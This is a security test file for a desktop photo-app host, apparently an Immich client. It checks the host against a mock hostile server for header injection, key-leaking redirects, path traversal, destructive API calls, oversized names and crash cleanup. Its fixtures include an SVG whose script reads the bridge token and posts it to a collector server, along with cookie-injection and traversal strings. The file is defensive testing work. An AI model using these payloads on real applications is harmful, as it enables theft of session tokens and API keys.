import { connect, type ClientHttp2Session, type OutgoingHttpHeaders } from 'node:http2';
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, test } from 'vitest';
import { BRIDGE_FRAMED_TYPE } from '../common/bridge';
import { mkdtempSync, readdirSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { openApp, type OpenApp } from '../test/harness/browser';
import { newLaunchUrl, startHost, tempDataDir, type RunningHost } from '../test/harness/host';
import { json, rawHead, redirect, stalled, startHostileServer, type HostileAnswer, type HostileServer } from '../test/harness/hostileServer';
import { readCertificate } from './platform/certificate';
import { SESSION_COOKIE, TOKEN_HEADER } from './platform/session';

// The real Host over HTTP/2 (as its window speaks to it), logged in to a server that
// answers like a hostile or broken one, and a second server elsewhere that must never
// see the key. After every attack the Host must still answer with the same session.
let host: RunningHost;
let hostile: HostileServer;
let elsewhere: HostileServer;
let session: ClientHttp2Session;
let cookie = '';
let token = '';

interface Answer {
  status: number;
  headers: Record<string, unknown>;
  body: Buffer;
}

function h2(headers: OutgoingHttpHeaders, body?: Buffer | string): Promise<Answer> {
  return new Promise((resolve, reject) => {
    const stream = session.request({ cookie, ...headers });
    let status = 0;
    let answered: Record<string, unknown> = {};
    const chunks: Buffer[] = [];
    stream.on('response', (h) => {
      status = Number(h[':status']);
      answered = h;
    });
    stream.on('data', (c: Buffer) => chunks.push(c));
    stream.on('end', () => resolve({ status, headers: answered, body: Buffer.concat(chunks) }));
    stream.on('error', reject);
    stream.end(body);
  });
}

interface Outcome {
  ok: boolean;
  value?: unknown;
  error?: { message: string; name: string; status?: number };
}

async function bridge(op: string, ...args: unknown[]): Promise<Outcome> {
  const answer = await h2(
    { ':method': 'POST', ':path': `/bridge/${op}`, 'content-type': 'application/json', [TOKEN_HEADER]: token },
    JSON.stringify(args),
  );
  return JSON.parse(answer.body.toString('utf8')) as Outcome;
}

function framedUpload(name: string, bytes: Buffer): Buffer {
  const header = Buffer.from(JSON.stringify({ args: [{ name, data: { $bytes: 0 }, mime: 'image/jpeg' }], parts: [bytes.length] }));
  const length = Buffer.alloc(4);
  length.writeUInt32BE(header.length);
  return Buffer.concat([length, header, bytes]);
}

beforeAll(async () => {
  hostile = await startHostileServer();
  elsewhere = await startHostileServer();
  host = await startHost({ args: ['--https'], env: { DISPLAY: '', WAYLAND_DISPLAY: '' } });
  const certificate = readCertificate(host.dataDir)!;
  session = connect(host.origin, {
    ca: certificate.cert,
    checkServerIdentity: (_name, cert) => (cert.fingerprint256 === certificate.fingerprint256 ? undefined : new Error('not the Host')),
  });
  const launch = new URL(await newLaunchUrl(host));
  const exchanged = await h2({ ':path': `${launch.pathname}${launch.search}` });
  cookie = String(exchanged.headers['set-cookie']).split(';')[0]!;
  expect(cookie.startsWith(`${SESSION_COOKIE}=`)).toBe(true);
  token = /token:"([^"]+)"/.exec((await h2({ ':path': '/bridge.js' })).body.toString('utf8'))?.[1] ?? '';
  expect(await bridge('saveSettings', { serverUrl: hostile.url, apiKey: 'hostile-key' })).toEqual({ ok: true, value: true });
}, 60_000);

afterAll(async () => {
  session?.close();
  await host?.stop();
  await hostile?.stop();
  await elsewhere?.stop();
});

beforeEach(() => {
  hostile.reset();
  elsewhere.reset();
});

const ASSET = '5f0c1f0e-8c1a-4a57-9d7e-3b1f3c2a9e01';
const PERSON = '7a2d9c44-1b3e-4f6a-8c5d-0e9f8a7b6c5d';
const VIDEO = `/api/assets/${ASSET}/video/playback`;
const ORIGINAL = `/api/assets/${ASSET}/original`;

/** A media answer with extra raw header lines, under the given content type. */
const mediaWith = (lines: string[], type = 'video/mp4'): HostileAnswer => (_req, res) => rawHead(res, 200, [`Content-Type: ${type}`, ...lines], 'media-bytes');

/** What the page sees for a media address, with the headers that must never reach it. */
async function media(address: string): Promise<{ status: number; type: unknown; sniff: unknown; policy: unknown; leaked: string[]; body: string }> {
  const answer = await h2({ ':path': address });
  const leaked = ['set-cookie', 'http2-settings', 'connection', 'keep-alive', 'upgrade', 'location', 'x-evil'].filter((h) => h in answer.headers);
  return {
    status: answer.status, type: answer.headers['content-type'], sniff: answer.headers['x-content-type-options'],
    policy: answer.headers['content-security-policy'], leaked, body: answer.body.toString('utf8'),
  };
}

/** A picture whose script, if it ever ran under the Host's origin, would read the bridge and send it on. */
const scriptedSvg = (collector: string): string =>
  `<svg xmlns="http://www.w3.org/2000/svg"><script>document.title='ran';` +
  `fetch('/bridge.js').then((r) => r.text()).then((t) => fetch('${collector}/leak', { method: 'POST', body: t, mode: 'no-cors' }));</script></svg>`;
const pictureWith = (type: string): HostileAnswer => (_req, res) => {
  res.writeHead(200, { 'content-type': type }).end(scriptedSvg(elsewhere.url));
};

describe('a hostile server against the Host', () => {
  // Media answers the Host passes on, as seen from servers and proxies that went wrong
  // (and one that means harm): each must reach the page with only the safe headers.
  test.each([
    ['HTTP2-Settings in a video answer', VIDEO, mediaWith(['HTTP2-Settings: AAMAAABkAARAAAAAAAIAAAAA']), `/immich/asset/${ASSET}/video`, 'video/mp4'],
    ['a session cookie in a video answer', VIDEO, mediaWith([`Set-Cookie: ${SESSION_COOKIE}=stolen; Path=/`]), `/immich/asset/${ASSET}/video`, 'video/mp4'],
    ['connection headers in an original', ORIGINAL, mediaWith(['Keep-Alive: timeout=5', 'Upgrade: h2c', 'X-Evil: 1'], 'image/jpeg'), `/immich/asset/${ASSET}/original`, 'image/jpeg'],
    ['HTML served as an original', ORIGINAL, mediaWith([], 'text/html'), `/immich/asset/${ASSET}/original`, 'application/octet-stream'],
    ['a redirect in place of a video', VIDEO, (_q: unknown, res: Parameters<HostileAnswer>[1]) => rawHead(res, 302, [`Location: ${elsewhere.url}/x`]), `/immich/asset/${ASSET}/video`, 'application/octet-stream'],
    // Pictures: only the raster types the pages draw; an SVG could carry script.
    ['an SVG thumbnail with a script', `/api/assets/${ASSET}/thumbnail`, pictureWith('image/svg+xml'), `/immich/asset/${ASSET}/thumb?size=preview`, 'text/plain; charset=utf-8'],
    ['an SVG person picture with a script', `/api/people/${PERSON}/thumbnail`, pictureWith('image/svg+xml; charset=utf-8'), `/immich/person/${PERSON}`, 'text/plain; charset=utf-8'],
    ['script labelled as a PNG thumbnail', `/api/assets/${ASSET}/thumbnail`, pictureWith('image/png'), `/immich/asset/${ASSET}/thumb?size=thumbnail`, 'image/png'],
  ])('%s: passed on without them', async (_what, path, answer, address, type) => {
    hostile.answer(path, answer as HostileAnswer);
    const seen = await media(address);
    expect(seen).toMatchObject({ type, sniff: 'nosniff', policy: 'sandbox', leaked: [] });
    expect(elsewhere.requests).toEqual([]);
  });

  test.each([
    ['undefined', '/immich/asset/undefined/thumb?size=preview'],
    ['not a UUID', '/immich/asset/a1/original'],
    ['a climb out', '/immich/person/..%2F..%2Fusers%2Fme'],
  ])('an id that can\'t be an asset\'s (%s) is refused without asking the server', async (_what, address) => {
    expect(await media(address)).toMatchObject({ status: 400, body: 'bad request' });
    expect(hostile.requests).toEqual([]);
  });

  // Redirects of requests that carry the key: within the server, followed with the same
  // method and body; to anywhere else, refused with the address named and nothing sent.
  test.each([
    ['api GET, 302 elsewhere', 'GET', 302, 'elsewhere'],
    ['api POST, 307 elsewhere', 'POST', 307, 'elsewhere'],
    ['api POST, 301 to the same server', 'POST', 301, 'same'],
    ['api POST, 302 to the same server', 'POST', 302, 'same'],
  ])('%s', async (_what, method, status, where) => {
    const target = where === 'same' ? `${hostile.url}/api/albums-moved` : `${elsewhere.url}/api/albums`;
    hostile.answer('/api/albums', redirect(status as number, target));
    hostile.answer('/api/albums-moved', (req, res, body) => json(200, { method: req.method, body })(req, res, body));
    const outcome = await bridge('api', '/albums', method === 'POST' ? { method, body: { albumName: 'Trip' } } : {});
    if (where === 'same') {
      expect(outcome).toEqual({ ok: true, value: { method: 'POST', body: '{"albumName":"Trip"}' } });
    } else {
      expect(outcome.ok).toBe(false);
      expect(outcome.error!.message).toBe(`${status} The server sent the request on to ${elsewhere.url}/api/albums; the API key was not sent there. - /albums`);
      expect(elsewhere.requests).toEqual([]);
    }
  });

  // What a script in the page could send with the key, had it got in: only the app's own
  // requests (their methods, paths and bodies) go out.
  test.each([
    ['the whole library deleted for good', '/assets', { method: 'DELETE', body: { force: true } }, 'DELETE /assets with that body'],
    ['a deletion carrying another field', '/assets', { method: 'DELETE', body: { ids: [ASSET], force: true, extra: 1 } }, 'DELETE /assets with that body'],
    ['the trash emptied', '/trash/empty', { method: 'POST' }, 'POST /trash/empty'],
    ['a key made for itself', '/api-keys', { method: 'POST', body: { name: 'x', permissions: ['all'] } }, 'POST /api-keys'],
    ['an original read through api', `/assets/${ASSET}/original`, {}, `GET /assets/${ASSET}/original`],
    ['a path that climbs', '/albums/../api-keys', {}, 'GET /albums/../api-keys'],
  ])('api outside the app\'s requests: %s is refused, nothing sent', async (_what, path, options, named) => {
    const outcome = await bridge('api', path, options);
    expect(outcome.error?.message).toBe(`Vistelle doesn't send ${named} to the server.`);
    expect(hostile.requests).toEqual([]);
  });

  // A server's (or an upload's) file name, passed on by the pages as it came: refused at
  // once, and the Host answers everything else meanwhile.
  test.each([
    ['downloadOriginal, 48,000 characters', 'downloadOriginal', (n: string) => [ASSET, n], 48_000],
    ['openOriginal, 48,000 characters', 'openOriginal', (n: string) => [ASSET, n], 48_000],
    ['downloadMany, 5 MB', 'downloadMany', (n: string) => [[{ id: ASSET, name: n }]], 5 * 1024 * 1024],
    ['downloadOriginal, 5 MB', 'downloadOriginal', (n: string) => [ASSET, n], 5 * 1024 * 1024],
  ])('a name of %s is refused while the Host answers', async (_what, op, args, length) => {
    const refused = bridge(op, ...args(`${'x'.repeat(length)}.jpg`));
    const meanwhile = await bridge('version');
    expect(meanwhile.ok).toBe(true);
    expect((await refused).error?.message).toBe('The file name is too long (more than 4096 characters).');
    expect(hostile.requests).toEqual([]);
  });

  test('the permission check, the connection test and an upload follow no redirect elsewhere', async () => {
    for (const path of ['/api/search/metadata', '/api/albums', '/api/people', '/api/memories', '/api/map/markers', '/api/timeline/buckets', '/api/users/me', '/api/assets']) {
      hostile.answer(path, redirect(path === '/api/assets' ? 307 : 302, `${elsewhere.url}${path}`));
    }
    const checks = (await bridge('checkPermissions')).value as { ok: boolean; msg: string }[];
    expect(checks).toHaveLength(6);
    for (const c of checks) expect(c).toMatchObject({ ok: false, msg: expect.stringContaining(`sent the request on to ${elsewhere.url}/api/`) });
    const tested = await bridge('testConnection', hostile.url, 'hostile-key');
    expect(tested.error?.message).toBe(`The server sent the request on to ${elsewhere.url}/api/users/me; the API key was not sent there.`);
    const upload = await h2(
      { ':method': 'POST', ':path': '/bridge/uploadAsset', 'content-type': BRIDGE_FRAMED_TYPE, [TOKEN_HEADER]: token },
      framedUpload('a.jpg', Buffer.from('picture')),
    );
    expect((JSON.parse(upload.body.toString('utf8')) as Outcome).error?.message).toMatch(/^307 The server sent the request on to .*\/api\/assets; the API key was not sent there\. - \/assets$/);
    expect(elsewhere.requests).toEqual([]);
  });

});

describe('a hostile picture opened as a page in real Chromium', () => {
  let app: OpenApp;
  beforeAll(async () => {
    app = await openApp(host, { launchUrl: await newLaunchUrl(host) });
  });
  afterAll(async () => {
    await app?.close();
  });

  // The window sent to a picture's address, as a link or a script could send it: nothing
  // runs there, so nothing reads the bridge under the Host's origin and its session.
  test.each([
    ['an SVG thumbnail', `/api/assets/${ASSET}/thumbnail`, 'image/svg+xml', `/immich/asset/${ASSET}/thumb?size=preview&r=9`],
    ['an SVG person picture', `/api/people/${PERSON}/thumbnail`, 'image/svg+xml', `/immich/person/${PERSON}?r=9`],
    ['script labelled as a PNG', `/api/assets/${ASSET}/thumbnail`, 'image/png', `/immich/asset/${ASSET}/thumb?size=fullsize`],
  ])('%s runs nothing', async (_what, path, type, address) => {
    hostile.answer(path, pictureWith(type));
    await app.page.goto(`${host.origin}${address}`, { waitUntil: 'load' });
    expect(await app.page.title()).not.toBe('ran');
    expect(await app.page.evaluate(() => document.title)).not.toBe('ran');
    expect(elsewhere.requests).toEqual([]);
  });
});

describe('a page filling the lasting store', () => {
  test('six values of 30 MB: those past the total cap are refused with a reason the page can show', async () => {
    const outcomes: Outcome[] = [];
    for (let i = 0; i < 6; i++) {
      const batch = JSON.stringify({ page: 'filler', seq: i, changes: [[`vistelle.fill.${i}`, String(i).repeat(30 * 1024 * 1024)]] });
      const answer = await h2({ ':method': 'POST', ':path': '/host/store', 'content-type': 'application/json', [TOKEN_HEADER]: token }, batch);
      outcomes.push(JSON.parse(answer.body.toString('utf8')) as Outcome);
    }
    expect(outcomes.map((o) => o.ok)).toEqual([true, true, false, false, false, false]);
    expect(outcomes[2]!.error?.message).toBe("The app's saved data is full (64 MB at most), so vistelle.fill.2 wasn't kept.");
    // Room made again: the page's own keys go on being kept.
    const freed = JSON.stringify({ page: 'filler', seq: 9, changes: [['vistelle.fill.0', null], ['vistelle.fill.1', null]] });
    const answer = await h2({ ':method': 'POST', ':path': '/host/store', 'content-type': 'application/json', [TOKEN_HEADER]: token }, freed);
    expect((JSON.parse(answer.body.toString('utf8')) as Outcome).ok).toBe(true);
  }, 60_000);
});

// After every attack: the Host alive, the same session admitted, the login in place.
afterEach(async () => {
  expect(host.process.exitCode).toBeNull();
  expect(await bridge('version')).toMatchObject({ ok: true });
  expect((await bridge('getSettings')).value).toMatchObject({ serverUrl: hostile.url, hasKey: true });
});

/** A plain-HTTP session with a Host, taken the way the page takes one. */
async function plainSession(h: RunningHost): Promise<(op: string, ...args: unknown[]) => Promise<Outcome>> {
  const launch = await fetch(h.launchUrl, { redirect: 'manual' });
  const plainCookie = String(launch.headers.get('set-cookie')).split(';')[0]!;
  const script = await (await fetch(`${h.origin}/bridge.js`, { headers: { cookie: plainCookie } })).text();
  const plainToken = /token:"([^"]+)"/.exec(script)![1]!;
  return async (op, ...args) => {
    const res = await fetch(`${h.origin}/bridge/${op}`, {
      method: 'POST',
      headers: { cookie: plainCookie, [TOKEN_HEADER]: plainToken, 'content-type': 'application/json' },
      body: JSON.stringify(args),
    });
    return (await res.json()) as Outcome;
  };
}

describe('a Host killed mid-write', () => {
  test('the next start removes the partial download and the settings draft it left', async () => {
    const saveDir = mkdtempSync(join(tmpdir(), 'vistelle-save-'));
    const dataDir = tempDataDir();
    hostile.answer(ORIGINAL, stalled());
    try {
      const first = await startHost({ dataDir, env: { VISTELLE_SAVE_DIR: saveDir } });
      const call = await plainSession(first);
      expect((await call('saveSettings', { serverUrl: hostile.url, apiKey: 'hostile-key' })).ok).toBe(true);
      void call('downloadOriginal', ASSET, `${'long name '.repeat(24)}.jpg`).catch(() => undefined);
      await expect.poll(() => readdirSync(saveDir).filter((f) => f.endsWith('.part')).length).toBe(1);
      // What a crash in the middle of a settings write leaves: a draft with sealed keys.
      writeFileSync(join(dataDir, 'settings.json.99999999.0badc0de.tmp'), '{"apiKeyEnc":"…"}');
      await first.kill();

      const second = await startHost({ dataDir, env: { VISTELLE_SAVE_DIR: saveDir } });
      try {
        await expect.poll(() => readdirSync(saveDir)).toEqual([]);
        expect(readdirSync(dataDir).filter((f) => f.endsWith('.tmp'))).toEqual([]);
        expect((await (await plainSession(second))('getSettings')).value).toMatchObject({ serverUrl: hostile.url, hasKey: true });
      } finally {
        await second.kill();
      }
    } finally {
      rmSync(saveDir, { recursive: true, force: true });
      rmSync(dataDir, { recursive: true, force: true });
    }
  }, 60_000);
});
